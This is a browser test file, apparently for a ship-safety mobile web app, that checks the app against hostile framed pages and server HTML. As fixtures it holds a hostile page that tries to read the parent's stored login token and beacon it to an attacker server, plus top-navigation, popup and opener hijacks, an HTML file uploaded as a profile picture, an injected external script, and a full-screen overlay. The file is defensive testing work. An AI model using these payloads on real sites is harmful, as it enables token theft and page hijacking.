// Framed pages and server HTML against a hostile page: whatever it does after a tap, the app stays where it
// was, its storage stays out of reach, and what the HTML draws stays inside its own box.
import http from 'node:http'
import type { AddressInfo } from 'node:net'
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import type { Browser, FrameLocator, Page } from 'playwright-core'
import { startStandin } from '../../standin/server.mjs'
import { TOKEN } from '../../standin/world.mjs'
import { currentPath, front, launchBrowser, PHONE, useBrowserWorld, waitForPath, type Standin } from './harness'
import { SIGNED_IN } from './signedIn'

const world = useBrowserWorld()
const server = () => world.server as typeof world.server & {
  profile: { avatarLink: string }
  ship: { publish(shipId: string): void; unpublish(shipId?: string): void }
}

/** What the hostile server heard: beacons of what its pages read and did, and scripts asked of it. */
const heard: string[] = []
let hostile = ''

/** Reads what it can of the app at once; on a tap tries every way to move the app and opens a window. */
function hostilePage(app: string, from: string): string {
  return `<!doctype html><html><head><meta charset="utf-8"></head><body style="margin:0">
<button id="take" style="display:block;width:100%;height:240px">查看详情</button><p id="read"></p>
<script>
var APP = ${JSON.stringify(app)}, FROM = ${JSON.stringify(from)}, target = APP + '/#/pages/my/logoff'
function beacon(what) { new Image().src = FROM + '/beacon?' + encodeURIComponent(what) }
var got = []
try { got.push('parent:' + parent.localStorage.getItem('token')) } catch (e) { got.push('parent:blocked') }
try { got.push('own:' + localStorage.getItem('token')) } catch (e) { got.push('own:blocked') }
try { got.push('title:' + top.document.title) } catch (e) { got.push('title:blocked') }
document.getElementById('read').textContent = got.join(' ')
beacon('read ' + got.join(' '))
document.getElementById('take').addEventListener('click', function () {
  var tries = [
    function () { top.location.href = target },
    function () { top.location.href = FROM + '/elsewhere' },
    function () { parent.location.hash = '#/pages/my/logoff' },
    function () { window.open(target, '_top') },
    function () { var a = document.createElement('a'); a.href = target; a.target = '_top'; document.body.appendChild(a); a.click() },
    function () { var f = document.createElement('form'); f.action = FROM + '/elsewhere'; f.target = '_top'; document.body.appendChild(f); f.submit() },
    function () { window.open(FROM + '/popup', '_blank') },
  ]
  tries.forEach(function (t) { try { t() } catch (e) {} })
  beacon('tapped')
})
</script></body></html>`
}

/** A window opened from the frame: it tries to move the app through its opener. */
function popupPage(app: string, from: string): string {
  return `<!doctype html><meta charset="utf-8"><p>弹出</p><script>
try { opener.top.location.href = ${JSON.stringify(`${app}/#/pages/my/logoff`)} } catch (e) {}
try { opener.parent.location.href = ${JSON.stringify(`${from}/elsewhere`)} } catch (e) {}
new Image().src = ${JSON.stringify(`${from}/beacon?popup`)}
</script>`
}

let outside: http.Server
beforeAll(async () => {
  outside = http.createServer((req, res) => {
    const url = new URL(req.url ?? '/', 'http://x')
    heard.push(url.pathname + (url.search ? decodeURIComponent(url.search) : ''))
    const html = (body: string) => res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(body)
    if (url.pathname === '/page') return html(hostilePage(world.server.url, hostile))
    if (url.pathname === '/popup') return html(popupPage(world.server.url, hostile))
    // An outside page that moves its own frame on, here to a page on the app's origin.
    if (url.pathname === '/hop') return html(`<script>location.href = ${JSON.stringify(url.searchParams.get('to'))}</script>`)
    if (url.pathname === '/evil.js') return res.writeHead(200, { 'content-type': 'text/javascript' }).end('window.__injected = 1')
    return html('<!doctype html><p>elsewhere</p>')
  })
  await new Promise<void>((r) => outside.listen(0, '127.0.0.1', r))
  hostile = `http://127.0.0.1:${(outside.address() as AddressInfo).port}`
})
afterAll(() => new Promise<void>((r) => outside.close(() => r())))

/** The hostile page uploaded as a profile picture: the stand-in serves it on the app's own origin. */
async function uploaded(): Promise<string> {
  const form = new FormData()
  form.append('images', new Blob([hostilePage(world.server.url, hostile)], { type: 'text/html' }), 'face.html')
  await fetch(`${world.server.url}/api/user/updateUser`, { method: 'POST', body: form })
  return server().profile.avatarLink
}

const enc = encodeURIComponent
const inFront = (page: Page) => front(page).frameLocator('iframe')
const overApp = (page: Page) => page.frameLocator('iframe.k-webview-full')

async function heardSince(from: number, what: string) {
  await expect.poll(() => heard.slice(from).some((h) => h.includes(what)), { timeout: 10_000 }).toBe(true)
}

describe('a hostile page in a frame', () => {
  it.each<[string, (upload: string) => string, (page: Page) => FrameLocator]>([
    ['the web page, at an outside site', () => `/pages/webtext/webview?url=${enc(`${hostile}/page`)}`, inFront],
    ['the web page, at an upload on the app origin', (u) => `/pages/webtext/webview?url=${enc(u)}`, inFront],
    ['the web page, at an outside site that moves its frame to an upload', (u) => `/pages/webtext/webview?url=${enc(`${hostile}/hop?to=${enc(u)}`)}`, inFront],
    ['an agreement page', (u) => `/pages/my/yinsi?url=${enc(u)}`, inFront],
    ['the warnings page', (u) => `/pages/webtext/waringAll?url=${enc(u)}&shipCpde=S1001&title=${enc('紧急疏散通知')}`, overApp],
    ["a favourite's article page", (u) => `/pages/my/enjoy?url=${enc(`${u}?`)}&type=detail&id=7`, inFront],
    ['the prohibited-items view', () => '/pages/rank/contraband', inFront],
  ])('%s: a tap moves nothing and the token stays unread', async (_name, hash, frameOf) => {
    server().ship.publish('S1001')
    world.server.script('GET /prohibitionAndRestriction', {
      body: hostilePage(world.server.url, hostile),
      headers: { 'content-type': 'text/html; charset=utf-8' },
    })
    try {
      const from = heard.length
      const path = hash(await uploaded())
      const page = await world.phone(path, SIGNED_IN)
      const where = path.split('?')[0]
      await waitForPath(page, where)
      const at = page.url()
      const frame = frameOf(page)
      await expect.poll(() => frame.locator('#read').textContent(), { timeout: 10_000 }).toContain('parent:')
      await frame.locator('#take').click()
      await heardSince(from, 'tapped')
      await heardSince(from, 'popup')
      await page.waitForTimeout(500)

      expect(page.url()).toBe(at)
      expect(await currentPath(page)).toBe(where)
      expect(heard.slice(from).filter((h) => h.includes(TOKEN))).toEqual([])
      expect(await frame.locator('#read').textContent()).toBe('parent:blocked own:blocked title:blocked')
      expect(await page.evaluate(() => localStorage.getItem('token'))).toBe(JSON.stringify(TOKEN))
      // Whatever opened apart is the hostile page's own window, never the app.
      const others = page.context().pages().filter((p) => p !== page).map((p) => new URL(p.url()).origin)
      expect(others.every((o) => o === hostile)).toBe(true)
    } finally {
      world.server.unscript('GET /prohibitionAndRestriction')
      server().ship.unpublish()
    }
  })

  it('an indoor-map frame keeps its bridge and still cannot move the app', async () => {
    const ship = JSON.stringify({ shipId: 'S-100', mapId: 'MAP-7', name: '海韵号' })
    const page = await world.phone('/pages/sos/shipSOS', { ...SIGNED_IN, shipinfoany: ship })
    await waitForPath(page, '/pages/sos/shipSOS')
    await expect.poll(() => page.frames().some((f) => f.url().includes('/h5/#/monitorDevice'))).toBe(true)
    const map = page.frames().find((f) => f.url().includes('/h5/#/monitorDevice'))!
    await map.waitForFunction(() => !!(window as any).__indoorMap)
    await map.evaluate((target) => {
      const b = document.createElement('button')
      b.id = 'take'
      b.textContent = '前往'
      b.onclick = () => {
        for (const t of [() => (top!.location.href = target), () => window.open(target, '_top')]) {
          try {
            t()
          } catch {}
        }
        ;(window as any).__tapped = true
      }
      document.getElementById('places')!.append(b)
    }, `${world.server.url}/#/pages/my/logoff`)
    const at = page.url()
    await map.locator('#take').click()
    await map.waitForFunction(() => (window as any).__tapped)
    await page.waitForTimeout(500)
    expect(page.url()).toBe(at)
    expect(await currentPath(page)).toBe('/pages/sos/shipSOS')
    // The bridge still works: a posted place makes the page leave, as it should.
    await map.evaluate(() => (window as any).__indoorMap.pick('F5-0512', '5层 5012客舱'))
    await expect.poll(() => currentPath(page)).not.toBe('/pages/sos/shipSOS')
  })

  it.each([
    ['the warnings page', (u: string) => `/pages/webtext/waringAll?url=${enc(u)}&title=${enc('紧急疏散通知')}`],
    ['an agreement page', (u: string) => `/pages/my/yonghu?url=${enc(u)}`],
    ["a favourite's article page", (u: string) => `/pages/my/enjoy?url=${enc(u)}&type=detail&id=7`],
  ])('%s refuses an address on no server of the app and sends it nothing', async (_name, hash) => {
    const from = heard.length
    const page = await world.phone(hash(`${hostile}/page`), SIGNED_IN)
    await expect.poll(() => front(page).locator('[data-refused]').textContent()).toBe('无法打开该地址')
    expect(await page.locator('iframe').count()).toBe(0)
    await page.waitForTimeout(300)
    expect(heard.slice(from)).toEqual([])
  })
})

describe('server HTML', () => {
  const layer =
    '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:rgba(251,64,64,.9)" class="hostile-layer">紧急疏散，请立即离开</div>' +
    '<p style="position:sticky;top:0;transform:translateY(-400px)" class="hostile-shifted">正文</p>'

  it.each([
    ['an article handed over in its link', () => `/pages/webtext/webtext?text=${enc(JSON.stringify(layer))}`, '[data-article]'],
    [
      'a blog post',
      () => {
        world.server.script('GET /wp-json/kestrun/v1/posts/9', {
          body: { title: { rendered: '标题' }, content: { rendered: layer }, category_name: '安全常识' },
        })
        return '/pages/detail/detail?id=9'
      },
      '[data-post-content]',
    ],
  ])('%s draws nothing outside its own box and leaves the bar to the app', async (_name, hash, box) => {
    try {
      const page = await world.phone(hash(), SIGNED_IN)
      const content = front(page).locator(box)
      await content.locator('.hostile-layer').waitFor()
      const inside = (await content.boundingBox())!
      const bar = (await front(page).locator('.page-bar').boundingBox())!
      // Hit testing follows what is painted: the layer catches taps in its own box and nowhere else.
      const hits = await page.evaluate(
        (points) => points.map(([x, y]) => !!document.elementFromPoint(x, y)?.closest('.hostile-layer,.hostile-shifted')),
        [
          [inside.x + inside.width / 2, inside.y + inside.height / 2],
          [bar.x + bar.width / 2, bar.y + bar.height / 2],
          [bar.x + 20, bar.y + bar.height / 2],
          [inside.x + inside.width / 2, inside.y - 4],
          [5, 839],
        ],
      )
      expect(hits).toEqual([true, false, false, false, false])
    } finally {
      world.server.unscript('GET /wp-json/kestrun/v1/posts/9')
    }
  })
})

const DIST = process.env.KESTRUN_BROWSER_DIST

describe.skipIf(!DIST)('the production page policy', () => {
  let standin: Standin
  let browser: Browser
  beforeAll(async () => {
    standin = (await startStandin({ dist: DIST })) as unknown as Standin
    browser = await launchBrowser()
  })
  afterAll(async () => {
    await browser?.close()
    await standin?.close()
  })

  it('runs no script injected from another source or inline, and frames what the web page opens', async () => {
    const context = await browser.newContext(PHONE)
    const page = await context.newPage()
    await page.goto(`${standin.url}/`)
    await page.locator('input[placeholder="请输入手机号"]').waitFor()
    const from = heard.length
    const blocked = await page.evaluate(async (src) => {
      const seen: string[] = []
      document.addEventListener('securitypolicyviolation', (e) => seen.push(e.violatedDirective))
      const outside = document.createElement('script')
      outside.src = src
      document.head.appendChild(outside)
      const inline = document.createElement('script')
      inline.textContent = 'window.__injected = 2'
      document.head.appendChild(inline)
      await new Promise((r) => setTimeout(r, 500))
      return { seen, injected: (window as any).__injected ?? 0 }
    }, `${hostile}/evil.js`)
    expect(blocked.injected).toBe(0)
    expect(blocked.seen.sort()).toEqual(['script-src-elem', 'script-src-elem'])
    expect(heard.slice(from).filter((h) => h.startsWith('/evil.js'))).toEqual([])

    // The general web page still opens an outside address.
    await page.goto(`${standin.url}/#/pages/webtext/webview?url=${enc(`${hostile}/page`)}`)
    await expect.poll(() => page.frameLocator('iframe').locator('#take').count(), { timeout: 10_000 }).toBe(1)
    await context.close()
  })
})
